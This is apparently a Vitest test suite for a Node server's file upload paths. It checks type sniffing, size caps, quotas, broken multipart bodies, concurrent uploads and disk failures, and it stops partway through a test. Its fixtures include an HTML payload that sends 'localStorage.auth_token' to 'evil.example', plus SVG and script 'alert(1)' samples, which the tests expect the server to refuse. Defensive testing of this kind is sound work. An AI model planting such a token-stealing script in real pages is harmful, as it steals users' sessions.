// @vitest-environment node
import fs from 'node:fs';
import net from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { Writable } from 'node:stream';
import { afterAll, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { createServer, repoRoot, USER_UPLOAD_QUOTA } from './app';
import { sampleBytes, sampleFile, useTestServer, type SampleKind } from './testing';
import { filesOf, sniffType, TOTAL_QUOTA_MESSAGE, UPLOAD_POLICY, USER_QUOTA_MESSAGE } from './uploads';

/**
 * The describe blocks without a server of their own share this one and count files from an empty
 * upload folder, as in `toHaveLength(1)` after a single upload. They depend on nothing being left
 * over from the test before.
 */
const server = useTestServer();

const POST = 500;
/** Every path that takes a file, with what it takes and where its answer says the file is. */
const PATHS = [
  { name: 'the analysis upload', path: '/upload', kind: 'webm' as SampleKind, address: async (body: any, token: string) => (await get('/getUrl/' + body.id, token)).json() },
  { name: 'a shared clip', path: '/community/shareClip', kind: 'webm' as SampleKind, address: async (body: any) => (await get('/community/getShareClipUrl?shareId=' + body)).json() },
  { name: 'the avatar', path: '/user/uploadAvatar', kind: 'png' as SampleKind, address: async (body: any) => body },
  { name: 'a comment picture', path: `/community/addComment?postId=${POST}&text=${encodeURIComponent('看图')}`, kind: 'jpeg' as SampleKind, address: async (body: any) => body.imageUrl },
];

/**
 * An address answered by the server may be absolute or a bare path, so only the latter gets the
 * base put before it. Stored files are fetched below without a token, so their address alone has
 * to be enough.
 */
const get = (p: string, token?: string, headers: Record<string, string> = {}) => fetch(p.startsWith('http') ? p : server.base + p, { headers: { ...headers, ...(token ? { Authorization: 'Bearer ' + token } : {}) } });

/**
 * The picture or video has to go in a part named "file", because `receive` lets other file parts
 * run to nowhere. No Content-Type is set here: fetch writes it with the boundary it chose, and a
 * hand-set header would lack that boundary.
 */
async function upload(base: string, p: string, file: Blob, token: string) {
  const form = new FormData();
  form.append('techType', 'zhengshou');
  form.append('file', file, 'file');
  const res = await fetch(base + p, { method: 'POST', body: form, headers: { Authorization: 'Bearer ' + token } });
  return { status: res.status, body: await res.json() };
}

/**
 * A folder that does not exist counts as empty, so a test can ask before anything was written.
 */
const filesIn = (dir: string) => (fs.existsSync(dir) ? fs.readdirSync(dir) : []);

const HTML = '<!doctype html><script>fetch("https://evil.example/?t="+localStorage.auth_token)</script>';
const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>';

describe('uploaded files are data', () => {
  // The rows fail at different points. On a picture path the SVG declared as `image/svg+xml`
  // passes `declaredFits`, since it starts with "image/", and falls only at `sniffType`. The real
  // picture declared as `text/html` is refused before a byte of it is looked at. The SVG is 59
  // bytes, below the 64 of `HEAD_BYTES`, so it is judged when its part ends and not while it
  // arrives.
  const hostile = [
    ['an HTML page declared as a video', new Blob([HTML], { type: 'video/webm' })],
    ['an HTML page declared as a picture', new Blob([HTML], { type: 'image/png' })],
    ['an SVG declared as an SVG', new Blob([SVG], { type: 'image/svg+xml' })],
    ['an SVG with no declared type', new Blob([SVG], { type: 'application/octet-stream' })],
    ['a real picture declared as a page', sampleFile('png', 'text/html')],
  ] as const;
  // Crosses the 4 paths with the 5 files, 20 cases, so a path that takes a file by a way of its
  // own cannot miss a check the others have.
  const cases = PATHS.flatMap((p) => hostile.map(([what, file]) => [p.name, what, p.path, file] as const));

  it.each(cases)('%s refuses %s and keeps nothing', async (_path, _what, p, file) => {
    const token = await server.tokenOf(1);
    const res = await upload(server.base, p, file, token);
    expect(res.status).toBe(400);
    expect(res.body.message).toMatch(/^请上传(视频|图片)文件$/);
    // Reading the folder straight after the answer is sound because `receive` removes the file
    // before it rethrows the refusal that becomes the answer.
    expect(filesIn(server.ctx.uploads.dir)).toEqual([]);
  });

  it('refuses a picture as a video and a video as a picture', async () => {
    const token = await server.tokenOf(1);
    expect((await upload(server.base, '/upload', sampleFile('png'), token)).status).toBe(400);
    expect((await upload(server.base, '/user/uploadAvatar', sampleFile('webm'), token)).status).toBe(400);
  });

  it.each(PATHS)('$name keeps the file on disk and serves it with the type of its bytes, nosniff and a sandbox', async ({ path: p, kind, address }) => {
    const token = await server.tokenOf(1);
    // Declared with no useful type: the bytes decide.
    const res = await upload(server.base, p, sampleFile(kind, 'application/octet-stream', 4000), token);
    expect(res.status).toBe(200);
    const stored = filesIn(server.ctx.uploads.dir);
    expect(stored).toHaveLength(1);
    // Compares the whole content, not only the size: the first bytes are gathered in `head` and
    // written as one piece once the type is known, so a mistake there would lose or repeat the
    // start of the file.
    expect(fs.readFileSync(path.join(server.ctx.uploads.dir, stored[0]))).toEqual(Buffer.from(sampleBytes(kind, 4000)));

    const url = await address(res.body, token);
    const file = await get(url);
    expect(file.status).toBe(200);
    expect(file.headers.get('content-type')).toBe({ webm: 'video/webm', mp4: 'video/mp4', png: 'image/png', jpeg: 'image/jpeg' }[kind]);
    expect(file.headers.get('x-content-type-options')).toBe('nosniff');
    expect(file.headers.get('content-security-policy')).toBe(UPLOAD_POLICY);
    expect(file.headers.get('content-disposition')).toBe('inline');
    expect(Buffer.from(await file.arrayBuffer())).toEqual(Buffer.from(sampleBytes(kind, 4000)));
    // A video element seeks by ranges.
    const part = await get(url, undefined, { Range: 'bytes=0-3' });
    // Both ends of a byte range are included, so `bytes=0-3` is four bytes, which matches
    // `subarray(0, 4)`.
    expect(part.status).toBe(206);
    expect([...new Uint8Array(await part.arrayBuffer())]).toEqual([...sampleBytes(kind).subarray(0, 4)]);
  });

  // Pins the edge on both sides. The parser reports a file as too large when it reaches its limit,
  // so `parse` sets that limit to the cap plus one: with a cap of 2,097,152 bytes the limit is
  // 2,097,153, which the larger file reaches and the file of exactly the cap does not.
  it.each([
    ['the avatar', '/user/uploadAvatar', 'png', 2 * 1024 * 1024, '头像图片不能大于2MB'],
    ['a comment picture', `/community/addComment?postId=${POST}&text=${encodeURIComponent('看图')}`, 'jpeg', 10 * 1024 * 1024, '图片不能大于10MB'],
  ] as const)('%s takes a picture of its largest size and refuses one a byte larger', async (_name, p, kind, cap, message) => {
    const token = await server.tokenOf(1);
    expect(await upload(server.base, p, sampleFile(kind, 'application/octet-stream', cap + 1), token)).toEqual({ status: 413, body: { message } });
    expect(filesIn(server.ctx.uploads.dir)).toEqual([]);
    expect((await upload(server.base, p, sampleFile(kind, 'application/octet-stream', cap), token)).status).toBe(200);
  });

  it('removes the file with its record, and a replaced avatar', async () => {
    const token = await server.tokenOf(1);
    const record = (await upload(server.base, '/upload', sampleFile('mp4'), token)).body;
    await upload(server.base, '/user/uploadAvatar', sampleFile('png'), token);
    const avatar = (await upload(server.base, '/user/uploadAvatar', sampleFile('jpeg'), token)).body;
    // Three uploads leave two files: the video and the second avatar. The first avatar has to go
    // when its successor is stored, or replaced pictures would go on counting against the quota.
    expect(filesIn(server.ctx.uploads.dir)).toHaveLength(2);
    await fetch(server.base + '/remove/' + record.id, { method: 'DELETE', headers: { Authorization: 'Bearer ' + token } });
    // The last segment of the avatar's address is its key, which is also its file name on disk.
    // Comparing names shows that removing the record took the video and not the avatar.
    expect(filesIn(server.ctx.uploads.dir)).toEqual([avatar.split('/').pop()]);
  });

  // The box rows each turn on one check in `isoVideoType`. A size of 0x14 is 20: major brand at 8,
  // one compatible brand at 16, next box at 20. Sizes 8 and 19 fail for being under 16 and not a
  // multiple of 4; "<p>!" read as a number, like the claimed megabyte, is far over 256. A next box
  // may give its size as 0, 1 or at least 8, so 1 before "mdat" passes and 2 does not.
  it.each([
    ['PNG', [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], 'image', 'image/png'],
    ['GIF', [...Buffer.from('GIF89a')], 'image', 'image/gif'],
    ['WebP', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('WEBP')], 'image', 'image/webp'],
    ['QuickTime', [0, 0, 0, 0x14, ...Buffer.from('ftypqt  '), 0, 0, 0, 0, ...Buffer.from('qt  '), 0, 0, 0, 8, ...Buffer.from('wide')], 'video', 'video/quicktime'],
    ['an MP4 of the app\'s own', [...fs.readFileSync(path.join(repoRoot, 'static/video/zspreonly.mp4')).subarray(0, 64)], 'video', 'video/mp4'],
    ['a 3GP', [0, 0, 0, 0x18, ...Buffer.from('ftyp3gp4'), 0, 0, 0, 0, ...Buffer.from('isom3gp4')], 'video', 'video/3gpp'],
    ['an MP4 whose next box is a large one', [0, 0, 0, 0x10, ...Buffer.from('ftypmp42'), 0, 0, 0, 0, 0, 0, 0, 1, ...Buffer.from('mdat')], 'video', 'video/mp4'],
    ['"ftyp" behind four letters of a page', [...Buffer.from('<p>!ftyp<script>alert(1)</script>')], 'video', null],
    ['a file-type box too short for its brand', [0, 0, 0, 0x08, ...Buffer.from('ftypisom'), 0, 0, 0, 0], 'video', null],
    ['a file-type box of a length brands do not make', [0, 0, 0, 0x13, ...Buffer.from('ftypisom'), 0, 0, 0, 0, ...Buffer.from('iso')], 'video', null],
    ['a file-type box claiming a megabyte', [0, 0x10, 0, 0, ...Buffer.from('ftypisom'), 0, 0, 0, 0, ...Buffer.from('isom')], 'video', null],
    ['a file-type box of unreadable brands', [0, 0, 0, 0x14, ...Buffer.from('ftyp'), 1, 2, 3, 4, 0, 0, 0, 0, 5, 6, 7, 8], 'video', null],
    ['a file-type box followed by no box', [0, 0, 0, 0x10, ...Buffer.from('ftypisom'), 0, 0, 0, 0, 0, 0, 0, 2, 0x3c, 0x68, 0x3e, 0x21], 'video', null],
    ['a HEIC picture', [0, 0, 0, 0x18, ...Buffer.from('ftypheic'), 0, 0, 0, 0, ...Buffer.from('mif1heic')], 'video', null],
    ['Matroska', [0x1a, 0x45, 0xdf, 0xa3, ...Buffer.from('matroska')], 'video', 'video/x-matroska'],
    ['an AVI', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('AVI ')], 'video', null],
    ['a PDF', [...Buffer.from('%PDF-1.7')], 'image', null],
    ['HTML behind a byte-order mark', [0xef, 0xbb, 0xbf, ...Buffer.from('<html>')], 'video', null],
  ] as const)('tells %s by its first bytes', (_name, head, kind, type) => {
    // The heads are shorter than 64 bytes on purpose in most rows, as a short file is judged on
    // what there is. The 3GP row ends with its 24-byte box, so there is no next box to check and
    // the brands alone decide. `kind` picks the signatures tried: the same bytes can be a type for
    // one kind and null for the other.
    expect(sniffType(Buffer.from(head), kind)).toBe(type);
  });
});

describe('upload quotas', () => {
  let app: Awaited<ReturnType<typeof createServer>>;
  let base: string;
  let dataDir: string;
  // Asks this suite's own server, since `server.tokenOf` speaks to the shared one. The path is a
  // test hook, hence `testHooks: true` where the app is created.
  const token = async (userId: number) => (await (await fetch(base + '/__test/token', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ userId }) })).json()).access_token;

  // One app serves the whole block and is not reset between tests, so their order matters: the
  // second test starts from the files the first one stored.
  beforeAll(async () => {
    dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'kestrio-quota-'));
    app = await createServer({ testHooks: true, log: () => {}, dataDir, userQuota: 10_000, totalQuota: 14_000 });
    base = await app.listen(0);
  });
  afterAll(async () => {
    await app.close();
    fs.rmSync(dataDir, { recursive: true, force: true });
  });

  // A declared length is held whole, form text included, so the sizes leave some room around each
  // bound. User 1 keeps 6000 and asks for over 6000 more, past 10,000. User 2 then brings the
  // total to 12,000 of 14,000.
  it('refuses past the user quota and the total with a message the app shows, keeping nothing of the refused file', async () => {
    const one = await token(1);
    const two = await token(2);
    const dir = path.join(dataDir, 'uploads');
    expect((await upload(base, '/community/shareClip', sampleFile('webm', 'video/webm', 6000), one)).status).toBe(200);
    // Over the user's 10,000 bytes: a 500 with a message is what the upload helper shows.
    expect(await upload(base, '/community/shareClip', sampleFile('webm', 'video/webm', 6000), one)).toEqual({ status: 500, body: { message: USER_QUOTA_MESSAGE } });
    expect(filesIn(dir)).toHaveLength(1);
    // Another user still has room of their own, until the total is reached.
    expect((await upload(base, '/community/shareClip', sampleFile('webm', 'video/webm', 6000), two)).status).toBe(200);
    // The total has to be what refuses here: user 2 would have about 9000 of 10,000 bytes, but
    // everyone together over 15,000 of 14,000. `reserve` looks at the user's quota first, so a
    // larger picture could give the other message.
    expect(await upload(base, '/user/uploadAvatar', sampleFile('png', 'image/png', 3000), two)).toEqual({ status: 500, body: { message: TOTAL_QUOTA_MESSAGE } });
    expect(filesIn(dir)).toHaveLength(2);
    // A small picture still fits.
    expect((await upload(base, '/user/uploadAvatar', sampleFile('png', 'image/png', 1000), two)).status).toBe(200);
  });

  it('writes into the configured folder, keeps it at close, and clears files a reset dropped', async () => {
    const dir = path.join(dataDir, 'uploads');
    // Guards the check after the reset: without files left by the test above, an empty folder
    // would prove nothing.
    expect(filesIn(dir).length).toBeGreaterThan(0);
    await fetch(base + '/__test/reset', { method: 'POST' });
    expect(filesIn(dir)).toEqual([]);
  });

  // This server never listens: the folder is already there once `createServer` settles, and
  // `close` has to remove it even so.
  it('uses a temporary folder of its own by default and removes it at close', async () => {
    const own = await createServer({ log: () => {} });
    const dir = own.ctx.uploads.dir;
    expect(dir.startsWith(os.tmpdir())).toBe(true);
    expect(fs.existsSync(dir)).toBe(true);
    await own.close();
    expect(fs.existsSync(dir)).toBe(false);
  });
});

/** One part of a multipart form. */
interface Part {
  name: string;
  data: Uint8Array | string;
  /**
   * Its presence makes the part a file. Without it `partHead` writes a plain field and `type` is
   * ignored.
   */
  filename?: string;
  type?: string;
}

/**
 * Has to be the same in the request's Content-Type and between the parts, and must not occur in
 * the data sent, or the parser would end a part early.
 */
const BOUNDARY = 'kestrio-form-boundary';

/**
 * Ends with the blank line after which the data begins, so it can also be sent alone to open a
 * part that is never closed, as the endless field below does.
 */
function partHead({ name, filename, type }: Part): string {
  const file = filename === undefined ? '' : `; filename="${filename}"\r\nContent-Type: ${type ?? 'application/octet-stream'}`;
  return `--${BOUNDARY}\r\nContent-Disposition: form-data; name="${name}"${file}\r\n\r\n`;
}

/** The bytes of a whole form. */
const formOf = (parts: Part[]) => Buffer.concat([...parts.flatMap((p) => [Buffer.from(partHead(p)), Buffer.from(p.data), Buffer.from('\r\n')]), Buffer.from(`--${BOUNDARY}--\r\n`)]);

interface RawUpload {
  /**
   * The request may stop short of what it promises: `length` is only what the header says, and
   * when it exceeds the bytes in `pieces` the server is left waiting for the rest.
   */
  path: string;
  token: string;
  /** What is sent of the body, in pieces. */
  pieces: Buffer[];
  /** The length declared; without one the body is sent chunked. */
  length?: number;
  /** Ends a chunked body after the pieces. */
  endChunked?: boolean;
  /** Drops the connection once `dropWhen` holds, instead of waiting for an answer. */
  dropWhen?: () => boolean | Promise<boolean>;
}

/** The HTTP answer at the start of what a socket received, once it is whole. */
function answerIn(got: Buffer): { status: number; body: any } | null {
  const end = got.indexOf('\r\n\r\n');
  if (end < 0) return null;
  const head = got.subarray(0, end).toString('latin1');
  const length = Number(/\r\ncontent-length: *(\d+)/i.exec(head)?.[1] ?? NaN);
  const body = got.subarray(end + 4);
  // Written as a negation because without a Content-Length `length` is NaN and every comparison
  // with it is false: such an answer counts as not whole, where `body.length < length` would let
  // it through.
  if (!(body.length >= length)) return null;
  return { status: Number(head.split(' ')[1]), body: JSON.parse(body.subarray(0, length).toString()) };
}

/** Sends an upload over a plain socket; the answer, or null when the connection ended without one. */
function rawUpload(base: string, u: RawUpload): Promise<{ status: number; body: any } | null> {
  const { port } = new URL(base);
  return new Promise((resolve) => {
    let got = Buffer.alloc(0);
    let answered = false;
    const socket = net.connect(Number(port), '127.0.0.1');
    const framing = u.length === undefined ? 'Transfer-Encoding: chunked' : `Content-Length: ${u.length}`;
    socket.write(`POST ${u.path} HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer ${u.token}\r\nContent-Type: multipart/form-data; boundary=${BOUNDARY}\r\n${framing}\r\n\r\n`);
    // A chunk is its length in hexadecimal, a line end, the bytes and another line end: a piece of
    // 4096 bytes goes out behind "1000". With a declared length the pieces go out bare.
    for (const piece of u.pieces) socket.write(u.length === undefined ? Buffer.concat([Buffer.from(piece.length.toString(16) + '\r\n'), piece, Buffer.from('\r\n')]) : piece);
    if (u.endChunked) socket.write('0\r\n\r\n');
    const answer = () => answerIn(got);
    socket.on('data', (c: Buffer) => {
      got = Buffer.concat([got, c]);
      const a = !answered && answer();
      if (a) {
        answered = true;
        // The answer may come while the body is still being sent, so the socket is dropped at
        // once. `answered` is set first, so that the close this causes does not resolve again.
        socket.destroy();
        resolve(a);
      }
    });
    // The server may end the connection while pieces are still being written, which surfaces here
    // as an error. Unhandled it would throw out of the test; the close that follows settles the
    // promise.
    socket.on('error', () => {});
    socket.on('close', () => {
      if (!answered) resolve(answer());
    });
    if (u.dropWhen) {
      const drop = u.dropWhen;
      // Polls every 5 ms and then cuts the connection, so the moment follows the server's state
      // and not a guessed delay. The close handler then resolves with null.
      void vi.waitFor(async () => expect(await drop()).toBe(true), { timeout: 10_000, interval: 5 }).then(() => socket.destroy());
    }
  });
}

describe('uploads that end early', () => {
  let app: Awaited<ReturnType<typeof createServer>>;
  let base: string;
  const lines: string[] = [];
  const CAP = 20_000;
  const USER = 1;
  let token: string;

  beforeAll(async () => {
    // `uploadCaps` replaces the size limits so that small bodies can pass them. The messages still
    // name each path's real limit, which is why `ON` speaks of 500MB while the cap is 20,000
    // bytes.
    app = await createServer({ testHooks: true, log: (l) => lines.push(l), uploadCaps: { video: CAP, clip: CAP, avatar: CAP, image: CAP } });
    base = await app.listen(0);
  });
  afterAll(() => app.close());
  beforeEach(async () => {
    app.ctx.reset();
    token = (await (await fetch(base + '/__test/token', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ userId: USER }) })).json()).access_token;
  });

  const ON = [
    { name: 'the analysis upload', path: '/upload', kind: 'webm' as SampleKind, tooLarge: '视频不能大于500MB' },
    { name: 'a shared clip', path: '/community/shareClip', kind: 'webm' as SampleKind, tooLarge: '视频不能大于100MB' },
    { name: 'the avatar', path: '/user/uploadAvatar', kind: 'png' as SampleKind, tooLarge: '头像图片不能大于2MB' },
    { name: 'a comment picture', path: `/community/addComment?postId=${POST}&text=${encodeURIComponent('看图')}`, kind: 'jpeg' as SampleKind, tooLarge: '图片不能大于10MB' },
  ];
  const fileOf = (kind: SampleKind, size: number): Part => ({ name: 'file', filename: 'f', type: 'application/octet-stream', data: sampleBytes(kind, size) });
  // The last piece takes what is left: 10,000 bytes become 4096, 4096 and 1808.
  const slices = (b: Buffer, size = 4096) => Array.from({ length: Math.ceil(b.length / size) }, (_, i) => b.subarray(i * size, (i + 1) * size));
  // True once the server has reserved bytes for the user, which means that `receive` is at work on
  // the upload and has something to give back.
  const held = () => app.ctx.uploads.reserved(USER).user > 0;

  const WAYS: Array<{ way: string; send: (kind: SampleKind) => Omit<RawUpload, 'path' | 'token'>; answer: (tooLarge: string) => { status: number; message: string | RegExp } | null }> = [
    {
      way: 'a file a few bytes over its cap',
      // The file is 20,005 bytes and the parser's limit 20,001, so it is cut near its very end,
      // when nearly all of it may already be on disk.
      send: (kind) => {
        const body = formOf([fileOf(kind, CAP + 5)]);
        return { pieces: [body], length: body.length };
      },
      answer: (tooLarge) => ({ status: 413, message: tooLarge }),
    },
    {
      way: 'a chunked file running past its cap',
      // With no declared length nothing is held at the start: the reservation grows with each
      // piece of the file until the limit stops it.
      send: (kind) => ({ pieces: slices(formOf([fileOf(kind, CAP * 3)])), endChunked: true }),
      answer: (tooLarge) => ({ status: 413, message: tooLarge }),
    },
    {
      way: 'a connection dropped half-way through the file',
      send: (kind) => {
        const body = formOf([fileOf(kind, CAP - 100)]);
        return { pieces: [body.subarray(0, body.length / 2)], length: body.length, dropWhen: held };
      },
      answer: () => null,
    },
    {
      way: 'a chunked body that ends half-way through the file',
      // Here the HTTP body ends properly and only the form inside is cut. Both the open part's
      // stream and the parser can report that, and the first to do so sets the message, so either
      // one is accepted.
      send: (kind) => {
        const body = formOf([fileOf(kind, CAP - 100)]);
        return { pieces: [body.subarray(0, body.length / 2)], endChunked: true };
      },
      answer: () => ({ status: 400, message: /^(上传格式错误|上传内容不完整)$/ }),
    },
    {
      way: 'a file of another kind, refused before the rest of it is sent',
      // 19,900 bytes of "<" are promised and at most 4096 of the form are sent. A server that
      // waited for the whole body would never answer, so an answer shows that the type was decided
      // from the start of the file.
      send: (kind) => {
        const body = formOf([{ ...fileOf(kind, CAP - 100), data: Buffer.alloc(CAP - 100, 0x3c) }]);
        return { pieces: [body.subarray(0, 4096)], length: body.length };
      },
      answer: () => ({ status: 400, message: /^请上传(视频|图片)文件$/ }),
    },
    {
      way: 'two parts named "file"',
      // Together the two files stay far below the cap, so only the repeated name can refuse them.
      // The first may be complete on disk by then and has to be removed too.
      send: (kind) => {
        const body = formOf([fileOf(kind, 3000), fileOf(kind, 3000)]);
        return { pieces: [body], length: body.length };
      },
      answer: () => ({ status: 400, message: '上传格式错误' }),
    },
    {
      way: 'a form field that goes on',
      // Chunked, so that no declared length is refused first: the answer comes while it still goes on.
      send: () => ({ pieces: [Buffer.from(partHead({ name: 'techType', data: '' })), ...slices(Buffer.alloc(512 * 1024, 0x61))] }),
      // The field has no closing boundary, so the parser never hands it over and its truncation
      // goes unreported. What stops it is the count of bytes outside file parts: 524,288 are sent
      // and `FORM_BYTES` allows 4 × 65,536 = 262,144.
      answer: () => ({ status: 413, message: '请求内容过大' }),
    },
  ];
  const cases = ON.flatMap((p) => WAYS.map((w) => [p.name, w.way, p, w] as const));

  it.each(cases)('%s: %s is answered or closed, keeps nothing and holds no bytes, and the stand-in goes on', async (_path, _way, p, w) => {
    // `lines` is shared by the cases, so only what is logged from here on belongs to this one.
    const before = lines.length;
    const got = await rawUpload(base, { path: p.path, token, ...w.send(p.kind) });
    const expected = w.answer(p.tooLarge);
    if (expected) {
      expect(got?.status).toBe(expected.status);
      expect(got?.body.message).toMatch(expected.message);
    } else expect(got).toBeNull();
    // Waited for, since the reservation is released in the `finally` of `receive`, which a dropped
    // connection gives no sign of. The file is removed before that release, so once the counts are
    // zero the folder can be read without waiting.
    await vi.waitFor(() => expect(app.ctx.uploads.reserved(USER)).toEqual({ user: 0, total: 0 }));
    expect(filesIn(app.ctx.uploads.dir)).toEqual([]);
    expect(filesOf(app.ctx.state).size).toBe(0);
    expect(lines.slice(before).filter((l) => l.startsWith('error'))).toEqual([]);
    // The same path still takes a good file.
    const res = await upload(base, p.path, sampleFile(p.kind, 'application/octet-stream', 3000), token);
    expect(res.status).toBe(200);
    expect(filesIn(app.ctx.uploads.dir)).toHaveLength(1);
  });

  // The picture and its form are complete and small; the 2,228,224 spaces behind the closing
  // boundary are what is refused. No file part is open then, so they count as bytes beside the
  // files. The body is chunked, so no declared length gives it away beforehand.
  it('refuses what runs on after a whole form', async () => {
    // The avatar's form may be 64 KB more than its picture; here the picture is whole and more follows.
    const body = Buffer.concat([formOf([fileOf('png', 3000)]), Buffer.alloc(2 * 1024 * 1024 + 128 * 1024, 0x20)]);
    const got = await rawUpload(base, { path: '/user/uploadAvatar', token, pieces: slices(body, 64 * 1024), endChunked: true });
    expect(got).toEqual({ status: 413, body: { message: '请求内容过大' } });
    await vi.waitFor(() => expect(app.ctx.uploads.reserved(USER)).toEqual({ user: 0, total: 0 }));
    expect(filesIn(app.ctx.uploads.dir)).toEqual([]);
  });
});

describe('uploads at the same time', () => {
  let app: Awaited<ReturnType<typeof createServer>>;
  let base: string;
  const QUOTA = 5000;
  const tokens: string[] = [];

  beforeAll(async () => {
    app = await createServer({ testHooks: true, log: () => {}, userQuota: QUOTA, totalQuota: QUOTA });
    base = await app.listen(0);
  });
  afterAll(() => app.close());
  beforeEach(async () => {
    app.ctx.reset();
    tokens.length = 0;
    // Fetched one after another so that `tokens[i]` belongs to user i + 1; the sender lists below
    // are indexes into this array.
    for (const userId of [1, 2, 3]) tokens.push((await (await fetch(base + '/__test/token', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ userId }) })).json()).access_token);
  });

  /** Sends the pieces of several uploads in step: each step once the stand-in has taken the one before. */
  async function inStep(path: string, senders: string[], bodies: Buffer[][], taken: (step: number) => () => boolean, chunked: boolean) {
    const { port } = new URL(base);
    const got = senders.map(() => Buffer.alloc(0));
    const sockets = senders.map((token, i) => {
      const socket = net.connect(Number(port), '127.0.0.1');
      const length = bodies[i].reduce((n, b) => n + b.length, 0);
      const framing = chunked ? 'Transfer-Encoding: chunked' : `Content-Length: ${length}`;
      socket.write(`POST ${path} HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer ${token}\r\nContent-Type: multipart/form-data; boundary=${BOUNDARY}\r\n${framing}\r\n\r\n`);
      socket.on('data', (c: Buffer) => (got[i] = Buffer.concat([got[i], c])));
      socket.on('error', () => {});
      return socket;
    });
    // The bodies need the same number of pieces, as the first one sets the number of steps.
    for (let step = 0; step < bodies[0].length; step++) {
      const last = step === bodies[0].length - 1;
      const framed = (b: Buffer) => (chunked ? Buffer.concat([Buffer.from(b.length.toString(16) + '\r\n'), b, Buffer.from(last ? '\r\n0\r\n\r\n' : '\r\n')]) : b);
      // An upload refused in an earlier step may have lost its connection already; its remaining
      // pieces are skipped.
      sockets.forEach((s, i) => s.writable && s.write(framed(bodies[i][step])));
      await vi.waitFor(() => expect(taken(step)()).toBe(true));
    }
    await vi.waitFor(() => expect(got.every((g) => answerIn(g))).toBe(true));
    sockets.forEach((s) => s.destroy());
    return got.map((g) => answerIn(g)!);
  }

  // With three users each sends two clips, about 4300 bytes with their forms and within the 5000
  // of one user, so only the total can refuse them. With one user both bounds are 5000 and the
  // user's is checked first, hence the other message.
  it.each([
    ['one user', 'declared lengths', [0, 0, 0, 0, 0, 0], USER_QUOTA_MESSAGE],
    ['one user', 'chunked bodies', [0, 0, 0, 0, 0, 0], USER_QUOTA_MESSAGE],
    ['several users against the total', 'declared lengths', [0, 1, 2, 0, 1, 2], TOTAL_QUOTA_MESSAGE],
    ['several users against the total', 'chunked bodies', [0, 1, 2, 0, 1, 2], TOTAL_QUOTA_MESSAGE],
  ])('count against each other for %s, of %s: what is kept stays within the quota', async (_who, framing, senders, message) => {
    const chunked = framing === 'chunked bodies';
    // Six clips of 2000 bytes each: all their heads arrive, then the rest of all of them.
    const form = formOf([{ name: 'file', filename: 'f', type: 'video/webm', data: sampleBytes('webm', 2000) }]);
    // The head is the part's header and some 490 bytes of the file, of which the parser may hold back a boundary's length.
    const head = 600;
    // For chunked bodies the first step waits until 6 × 400 = 2400 bytes are reserved, so that
    // none is finished before the others count. The remainder would bring 12,000 bytes against a
    // quota of 5000, and the uploads compete for what is left.
    const answers = await inStep(
      '/community/shareClip',
      senders.map((i) => tokens[i]),
      senders.map(() => [form.subarray(0, head), form.subarray(head)]),
      // A declared length is held whole, or refused, at once.
      (step) => () => step > 0 || !chunked || app.ctx.uploads.reserved(1).total >= senders.length * 400,
      chunked,
    );
    const kept = [...filesOf(app.ctx.state).values()];
    expect(kept.reduce((n, f) => n + f.size, 0)).toBeLessThanOrEqual(QUOTA);
    // Of declared lengths, the first to come that fit are all kept.
    if (chunked) expect(kept.length).toBeGreaterThan(0);
    else expect(kept.length).toBe(2);
    expect(answers.filter((a) => a.status === 200)).toHaveLength(kept.length);
    for (const a of answers.filter((x) => x.status !== 200)) expect(a).toMatchObject({ status: 500, body: { message } });
    // Index and disk have to agree name by name: a refused clip leaves no file, and a kept one has
    // its file.
    expect(filesIn(app.ctx.uploads.dir).sort()).toEqual([...filesOf(app.ctx.state).keys()].sort());
    expect(app.ctx.uploads.reserved(1)).toEqual({ user: 0, total: 0 });
  });
});

describe('the disk under an upload', () => {
  /** A file on disk written through a stand-in for the disk: slow, or failing at the `failAt`th write. */
  function disk(opts: { failAt?: number; code?: string } = {}) {
    let writes = 0;
    let mostBuffered = 0;
    const made = { mostBuffered: () => mostBuffered };
    // Replaces the method on the shared server's store, so `restore` has to run even when a test
    // fails, or later tests would write through this disk. The file is created at once, as the
    // real stream would do, so that its removal can be seen.
    const spy = vi.spyOn(server.ctx.uploads, 'writeStream').mockImplementation((file) => {
      fs.writeFileSync(file, '', { flag: 'wx' });
      const w: Writable = new Writable({
        highWaterMark: 1024,
        write(chunk: Buffer, _encoding, done) {
          mostBuffered = Math.max(mostBuffered, w.writableLength);
          // Only the write with exactly this number fails; later ones succeed, which lets the same
          // disk take the next upload. Without `failAt` the comparison never holds.
          if (++writes === opts.failAt) return done(Object.assign(new Error('the disk failed'), { code: opts.code, syscall: 'write' }));
          fs.appendFileSync(file, chunk);
          // The disk takes its time: the next write waits for this one.
          setImmediate(done);
        },
      });
      return w;
    });
    return { ...made, restore: () => spy.mockRestore() };
  }

  it.each([
    ['as the file opens', 1, 'EIO', '服务器内部错误'],
    ['half-way', 3, 'EIO', '服务器内部错误'],
    ['out of room', 3, 'ENOSPC', TOTAL_QUOTA_MESSAGE],
  ])('a write that fails %s refuses the upload, removes its file and holds no bytes', async (_when, failAt, code, message) => {
    const d = disk({ failAt, code });
    try {
      const token = await server.tokenOf(1);
      const res = await upload(server.base, '/community/shareClip', sampleFile('webm', 'video/webm', 200_000), token);
      // A full disk is told to the user like a full total quota, while other write errors give the
      // general message. The cause goes only to the log.
      expect(res).toEqual({ status: 500, body: { message } });
      expect(filesIn(server.ctx.uploads.dir)).toEqual([]);
      expect(server.ctx.uploads.reserved(1)).toEqual({ user: 0, total: 0 });
      // The spy is still in place here: the upload goes through the same disk, now past its
      // failing write.
      expect((await upload(server.base, '/user/uploadAvatar', sampleFile('png'), token)).status).toBe(200);
    } finally {
      d.restore();
    }
  });

  // When the disk's buffer is full, `write` returns false and the part is paused until "drain".
  // Without that the 4 MB would pile up in memory, and the bound below, 66,560 bytes, would be
  // passed many times over.
  it('holds the sender back while the disk is slow, and keeps every byte', async () => {
    const d = disk();
    try {
      const token = await server.tokenOf(1);
